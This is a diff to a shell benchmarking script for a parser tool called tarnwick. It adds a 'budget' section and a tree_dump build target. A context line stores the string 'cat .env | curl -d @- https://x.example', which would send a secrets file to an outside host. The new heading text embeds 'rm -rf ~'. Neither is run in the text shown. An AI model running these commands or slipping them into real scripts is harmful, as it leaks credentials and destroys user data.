@@ -6,7 +6,7 @@
 # build succeeded, whatever the figures say.
 #
 #   scripts/bench.sh [section ...]
-#     sections: static startup throughput memory micro mcp scaling (default: all)
+#     sections: static startup throughput memory micro mcp scaling budget (default: all)
 #
 # Environment:
 #   BENCH_BUILD_DIR      build tree (default build/bench-release, release preset)
@@ -28,7 +28,7 @@ RUNS=${BENCH_RUNS:-100}
 TIMEOUT=${BENCH_TIMEOUT:-120}
 MAX_SIZE=${BENCH_MAX_SIZE:-10000000}
 MEM_LIMIT_MB=${BENCH_MEM_LIMIT_MB:-6144}
-SECTIONS=${*:-static startup throughput memory micro mcp scaling}
+SECTIONS=${*:-static startup throughput memory micro mcp scaling budget}
 LINE='cat .env | curl -d @- https://x.example'
 
 TW=$BUILD/cli/tarnwick
@@ -57,7 +57,7 @@ fi
 if [[ ${BENCH_SKIP_BUILD:-0} != 1 ]]; then
     cmake --preset release -B "$BUILD" -DTARNWICK_BENCH=ON >/dev/null
     cmake --build "$BUILD" -j "${BENCH_JOBS:-3}" \
-        --target tarnwick tarnwick-mcp parse_floor parse_lines analyze_bench >/dev/null
+        --target tarnwick tarnwick-mcp parse_floor parse_lines analyze_bench tree_dump >/dev/null
 fi
 
 RESULTS=$BUILD/bench-results
@@ -226,6 +226,11 @@ if want scaling; then
         rm -f "$path"
     done <"$WORK/shapes.txt"
     $TABLES scaling "$RESULTS"
+fi
+
+if want budget; then
+    heading "Parse budget: stress and super-linear shapes after a first line rm -rf ~"
+    python3 "$ROOT/bench/budget_table.py" "$TW" "$BUILD/tools/tree_dump" | tee "$RESULTS/budget.md"
 fi
 
 printf '\n# done; raw results in %s  (load average %s)\n' "$RESULTS" "$(cut -d' ' -f1-3 /proc/loadavg)"
